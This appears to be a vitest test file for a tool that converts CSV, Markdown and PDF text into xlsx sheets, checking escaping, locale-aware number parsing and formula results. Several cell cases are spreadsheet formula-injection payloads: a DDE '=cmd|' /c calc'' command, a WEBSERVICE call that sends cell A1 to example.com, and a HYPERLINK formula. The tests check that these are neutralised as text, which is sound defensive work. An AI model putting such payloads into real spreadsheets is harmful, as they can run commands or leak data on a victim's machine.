import { expect, it } from 'vitest'
import { colName, columnIndex } from './cells.ts'
import { readTable } from './table-rows.ts'
import { workbookOf } from './workbook.ts'

/** The workbook is not compressed. */
const sheetOf = (text: string): string => workbookOf(text)!.bytes.toString().split('<sheetData>')[1]!

it.each([
  [
    'quoted CSV',
    '\ufeffa," b, ""c"" "\r\n\r\n"x\ny",5"',
    [
      ['a', 'b, "c"'],
      ['x\ny', '5"'],
    ],
  ],
  [
    'a header that begins with a tab',
    '\n\tQ1\nRent\t5,5\n',
    [
      ['', 'Q1'],
      ['Rent', '5,5'],
    ],
  ],
  [
    'a Markdown table',
    '| a | b\\|c |\n|:--|--:|\n| 1 | 2 |',
    [
      ['a', 'b|c'],
      ['1', '2'],
    ],
  ],
  [
    'the text of a PDF',
    '[page 1 of 2]\nStatement\n2 May | Rent, May |  | 850,00\n[page 2 of 2]\n9 May | Refund | 12,50',
    [['Statement'], ['2 May', 'Rent, May', '', '850,00'], ['9 May', 'Refund', '12,50']],
  ],
  [
    'some lines of a PDF',
    'Statement\nDay | Debit\n2 May | 850,00',
    [['Statement'], ['Day', 'Debit'], ['2 May', '850,00']],
  ],
])('reads %s', (_name, text, rows) => {
  expect(readTable(text).rows).toEqual(rows)
})

it.each([
  ['-12.5', '<v>-12.5</v>'],
  ['01234', '>01234</t>'],
  ['=IF(SUM(A1:A3)<5,"a|b!",B2)', '<f>IF(SUM(A1:A3)&lt;5,"a|b!",B2)</f>'],
  ['=IFNA(XLOOKUP(A1,B:B,C:C),"IFS(")', '<f>_xlfn.IFNA(_xlfn.XLOOKUP(A1,B:B,C:C),"IFS(")</f>'],
  ['=SUMIFS(A:A,B:B,1)', '<f>SUMIFS(A:A,B:B,1)</f>'],
  ['=WEBSERVICE("http://example.com/"&A1)', '>=WEBSERVICE('],
  ['=1+hyperlink ("http://example.com")', '>=1+hyperlink'],
  ['= ROUND( -$A$1:B2 * (1 + 5%), 2 ) & " x" <> TRUE', '<f> ROUND('],
  ['=A1:INDEX(A:A,COUNTA(2:2),)/1.5E-3', '<f>A1:INDEX('],
  ['=> see the note', '>=&gt; see'],
  ['=SUM(A1:A3', '>=SUM('],
  ['=5 apples', '>=5 apples'],
  ['=total', '>=total'],
  ["=cmd|' /c calc'!A0", '>=cmd|'],
  ['=[other.xlsx]Sheet1!A1', '>=[other'],
  ['a\u0001<b', '>a&lt;b</t>'],
  ['3.10', ' s="2"><v>3.1</v>'],
  ['$1,000.00', ' s="2"><v>1000</v>'],
  ['-2,50 €', ' s="2"><v>-2.5</v>'],
  ['19%', ' s="2"><v>0.19</v>'],
  ['1,200', ' s="2"><v>1200</v>'],
  ["CHF 1'200.50", ' s="2"><v>1200.5</v>'],
  ['(500.00)', ' s="2"><v>-500</v>'],
  ['+20.00', ' s="2"><v>20</v>'],
  ['350.00-', ' s="2"><v>-350</v>'],
  ['(350.00', '>(350.00</t>'],
  ['(1)', '>(1)</t>'],
  ['110 001', '>110 001</t>'],
  ['4111 1111 1111 1111', '>4111 1111'],
  ['4111111111111111', '>4111111111111111</t>'],
  ['+49 431 555', '>+49 431 555</t>'],
  ['2024-01-03', '>2024-01-03</t>'],
  ['1,20,3', '>1,20,3</t>'],
  ['₹1,23,456.50', ' s="2"><v>123456.5</v>'],
  ['12,34,567', ' s="2"><v>1234567</v>'],
  ['12.500,50 TL', ' s="2"><v>12500.5</v>'],
  ['12 500 Ft', ' s="2"><v>12500</v>'],
])('writes the cell %j', (value, xml) => {
  expect(sheetOf(`Head\n"${value.replaceAll('"', '""')}"`)).toContain(xml)
})

it('cuts a long text before escaping it, so that no entity is split', () => {
  expect(sheetOf(`${'x'.repeat(32766)}&&`)).toContain('x&amp;</t>')
})

it('names the columns after Z', () => {
  expect([25, 26, 701, 702].map(colName)).toEqual(['Z', 'AA', 'ZZ', 'AAA'])
  expect(['Z', 'AA', 'zz', 'AAA'].map(columnIndex)).toEqual([25, 26, 701, 702])
})

it('makes no workbook of a text without rows', () => {
  expect(['', ' \n', ',,\n,'].map(workbookOf)).toEqual([null, null, null])
})

it('reads the semicolons and decimal commas of German programs', () => {
  const sheet = sheetOf('Posten;Betrag\nMiete;1200,50\nBrot, Milch;1.035,10\nDiesel;1,799\nSumme;=SUM(B2:B4)')
  expect([...sheet.matchAll(/<v>(.*?)<\/v>/g)].map(([, value]) => value)).toEqual([
    ...['1200.5', '1035.1', '1.799', '2237.399'],
  ])
  expect(sheet).toContain('>Brot, Milch</t>')
})

it('reads the amounts of a Polish bank, and euros beside dollars', () => {
  const valuesOf = (text: string) => [...sheetOf(text).matchAll(/<v>(.*?)<\/v>/g)].map(([, value]) => value)
  expect(
    valuesOf('Opis;Kwota\nŻabka;-23,90\nCzynsz;-1 200,00\nPensja;4\u00a0800,00\nRazem;=SUM(B2:B4)'),
  ).toEqual(['-23.9', '-1200', '4800', '3576.1'])
  expect(valuesOf('Who,US,EU\nA,"$1,000.00","1.000,50 €"\nB,$20.50,"2,50 €"')).toEqual([
    '1000',
    '1000.5',
    '20.5',
    '2.5',
  ])
})

it.each([
  [
    'debits beside days',
    'Tag\tSoll\tSaldo\n03.01.\t650,00\t500,00\n04.01.\t85,50\t1.150,00\n\t=SUM(B2:B3)',
    '735.5',
  ],
  ['debits beside versions', 'Version\tSoll\n3.10\t650,00\n3.11\t85,50\n\t=SUM(B2:B3)', '735.5'],
  ['hours and thousands', 'Tag\tStunden\tStück\n03.01.\t7,5\t1.200\n\t\t=SUM(B2:C2)', '1207.5'],
  ['thousands beside versions', 'Version,Price\n3.10,"1,200"\n3.9,"2,300"\n,=SUM(B2:B3)', '3500'],
  ['prices beside pages', 'Price,Pages\n3.10,"3,4"\n4.25,"5,6"\n=SUM(A2:A3),=COUNT(B2:B3)', '7.35'],
])('adds up %s', (_name, text, sum) => {
  expect(sheetOf(text)).toContain(`<v>${sum}</v>`)
})

it('keeps the pages "3,4" as a text in a table with decimal points', () => {
  expect(sheetOf('Price,Pages\n3.10,"3,4"')).toContain('>3,4</t>')
})

it('names the numbers that a formula leaves out, and no sum without them', () => {
  expect(
    workbookOf('Day,Amount\n1 May,12.50 CR\n2 May,20 000\n3 May,none\nSum,=SUM(B2:B4)\nMost,=MAX(B3:B4)')!
      .note,
  ).toBe(
    'B6 is 20000.\nWhat the formulas in B5 come to shows once a spreadsheet program opens the file: name no figure for them.\nThe formulas leave out these cells, which hold text: B2. Write numbers plainly (1200.5).',
  )
})

it('stores what plain formulas come to, and tells which it cannot know', () => {
  const rows = ['Item,Price', 'Bolt,$1.10', 'Nut,$2.20', 'Box,n/a']
  const formulas = ['=SUM(B2:B4)', '=COUNT(B1:B4)', '=average($B$2:$B$3)', '=B2*2', '=SUM(B2:B5)']
  const { note } = workbookOf([...rows, ...formulas.map((formula) => `x,${formula}`)].join('\n'))!
  expect(note).toBe(
    'B5 is 3.30, B6 is 2, B7 is 1.65.\nWhat the formulas in B8, B9 come to shows once a spreadsheet program opens the file: name no figure for them.',
  )
})

it('shows a sum with all decimals of its amounts', () => {
  expect(workbookOf('Tag;Stunden\nMontag;7,5\nDienstag;8\nMittwoch;6,25\nSumme;=SUM(B2:B4)')!.note).toBe(
    'B5 is 21.75.',
  )
})
